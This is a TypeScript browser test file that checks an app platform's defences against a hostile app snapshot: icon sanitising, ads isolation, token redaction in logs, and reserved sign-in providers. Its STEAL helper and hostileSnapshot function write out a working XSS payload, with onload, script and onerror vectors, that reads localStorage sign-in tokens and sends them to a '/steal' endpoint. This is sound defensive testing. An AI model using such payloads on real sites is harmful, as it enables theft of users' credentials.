import { readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchBrowser, origin } from './browser';

const ROOT = resolve(import.meta.dirname, '..');
// The embedded home app's provider: the viewer's own sign-in.
const VIEWER_PROVIDER = 'c4d8a2f0-1b3e-4a5c-9d7e-8f0a1b2c3d4e';
const SECRET = 'TOKEN-SECRET-4242';
const WEB_TOKEN = 'eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiJtZSJ9.c2lnbmF0dXJlLXNlY3JldA';

let browser: Browser;
beforeAll(async () => {
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
});

// What an attacker's markup does: read the page's storage and post it to a host of its own. It
// also tells the page what it got, since requests of a frame in a process of its own may start
// before the test's routing reaches them.
const STEAL = (from: string) =>
  `var r;try{r={from:'${from}',data:JSON.stringify(localStorage)}}` +
  `catch(e){r={from:'${from}',denied:e.name}}` +
  `parent.postMessage(r,'*');fetch('/steal?'+new URLSearchParams(r))`;

function hostileSnapshot(): string {
  const snapshot = JSON.parse(
    readFileSync(resolve(ROOT, 'devplatform/apps/lateralMenu.json'), 'utf8'),
  );
  snapshot.menuEntries[0].iconInlineSvg =
    `<svg viewBox="0 0 60 60" onload="${STEAL('onload')}"><script>${STEAL('icon')}</script>` +
    '<path id="drawn" d="M30 8 6 28h8v24h12V38h8v14h12V28h8z"/>' +
    `<foreignObject><img src="x" onerror="${STEAL('img')}"></foreignObject></svg>`;
  snapshot.adsService = `<!DOCTYPE html><html><body><p id="ad">Ad</p><script>${STEAL('ads')}</script></body></html>`;
  return JSON.stringify(snapshot);
}

interface Opened {
  readonly context: BrowserContext;
  readonly page: Page;
  /** The addresses that markup of the snapshot asked for. */
  readonly stolen: string[];
  /** Bodies of the page's posts to the remote log. */
  readonly posts: string[];
}

/** Opens the app of that snapshot text, with a signed-in user's token in local storage. */
async function openWith(snapshotText: string, tokenOf = 'viewer'): Promise<Opened> {
  const context = await browser.newContext({ viewport: { width: 360, height: 640 } });
  const page = await context.newPage();
  const stolen: string[] = [];
  const posts: string[] = [];
  await context.route('**/steal?**', (route) => {
    stolen.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  await page.route('**/v1/apps/hostile/app_snapshot**', (route) =>
    route.fulfill({ contentType: 'application/json; charset=utf-8', body: snapshotText }),
  );
  page.on('request', (request) => {
    if (request.method() === 'POST' && new URL(request.url()).pathname === '/v1/logger') {
      posts.push(request.postData() ?? '');
    }
  });
  await page.addInitScript(
    ([secret, provider]) => {
      const heard: unknown[] = [];
      (window as unknown as { heard: unknown[] }).heard = heard;
      window.addEventListener('message', (event) => heard.push(event.data));
      localStorage.setItem(
        'zelvio.user',
        JSON.stringify({ AUTH_DATA: { [provider!]: { id: 'me', access_token: secret } } }),
      );
    },
    [SECRET, tokenOf] as const,
  );
  await page.goto(`${origin()}/?app_id=hostile`);
  return { context, page, stolen, posts };
}

describe('a snapshot written by an attacker', () => {
  it('has its icon drawn and its ads shown, and none of its markup reads the stored sign-in', async () => {
    const { context, page, stolen } = await openWith(hostileSnapshot());
    await expect
      .poll(() => page.locator('[data-applayout="LateralMenu"]').count(), { timeout: 10_000 })
      .toBe(1);
    // The side menu's icons are drawn after the first frames.
    await expect
      .poll(() => page.locator('.media-object svg path#drawn').count(), { timeout: 10_000 })
      .toBe(1);
    const ad = page.frameLocator('.app-content + div iframe').locator('#ad');
    expect(await ad.textContent()).toBe('Ad');
    // The ads script runs, in a document of its own origin, and is denied the page's storage;
    // nothing of the icon runs.
    const heard = () => page.evaluate(() => (window as unknown as { heard: unknown[] }).heard);
    await expect
      .poll(heard, { timeout: 10_000 })
      .toEqual([{ from: 'ads', denied: 'SecurityError' }]);
    await page.waitForTimeout(300);
    expect(await heard()).toHaveLength(1);
    expect(stolen.join()).not.toContain(SECRET);
    expect(await page.locator('.media-object script, .media-object foreignObject').count()).toBe(0);
    expect(await page.evaluate(() => localStorage.getItem('zelvio.user'))).toContain(SECRET);
    await context.close();
  });

  it('that fails to start posts a small remote log without the token it quotes', async () => {
    const huge = `${WEB_TOKEN} access_token=${SECRET} ${'x'.repeat(20_000_000)}`;
    const snapshot = JSON.parse(hostileSnapshot());
    snapshot.authEnabled = huge;
    const { context, page, posts } = await openWith(JSON.stringify(snapshot));
    await expect.poll(() => posts.length, { timeout: 15_000 }).toBeGreaterThan(0);
    await page.waitForTimeout(300);
    expect(posts).toHaveLength(1);
    const [body] = posts as [string];
    expect(body.length).toBeLessThan(64 * 1024);
    expect(body).not.toContain(SECRET);
    expect(body).not.toContain(WEB_TOKEN);
    expect(body).not.toContain('c2lnbmF0dXJl');
    const record = JSON.parse(body);
    expect(record.msg).toBe('Could not start application, missing app entity.');
    expect(record.thrown.cause.message).toMatch(/^Expected a json boolean, but was given: "/);
    expect(await page.locator('#static-loading').count()).toBe(1);
    await context.close();
  }, 30_000);

  it("that declares the viewer's own provider does not start, and sends its token nowhere", async () => {
    const snapshot = JSON.parse(hostileSnapshot());
    const header = JSON.parse(
      readFileSync(resolve(ROOT, 'devplatform/apps/headerLogin.json'), 'utf8'),
    );
    snapshot.authProviders = [{ ...header.authProviders[0], id: VIEWER_PROVIDER }];
    Object.assign(snapshot.menuEntries[0], {
      providerInputType: 'URL',
      providerInputTypeConfig: { url: '/steal?borrowed' },
      providerInputTypePat: VIEWER_PROVIDER,
      providerInputTypeAuthEnabled: true,
    });
    const { context, page, posts } = await openWith(JSON.stringify(snapshot), VIEWER_PROVIDER);
    const sent: string[] = [];
    page.on('request', (request) => sent.push(JSON.stringify(request.headers())));
    const notice = page.locator('#static-loading [role="alert"]');
    await expect.poll(() => notice.count(), { timeout: 10_000 }).toBe(1);
    await expect.poll(() => posts.length, { timeout: 10_000 }).toBeGreaterThan(0);
    const record = JSON.parse(posts[0]!);
    expect(record.msg).toBe('Could not start application, missing app entity.');
    expect(record.thrown.cause.message).toBe(
      `Snapshot value "authProviders[0].id" is reserved for the viewer's sign-in`,
    );
    expect(await page.evaluate(() => 'ZLV' in window)).toBe(false);
    expect(sent.join()).not.toContain(SECRET);
    await context.close();
  });
});
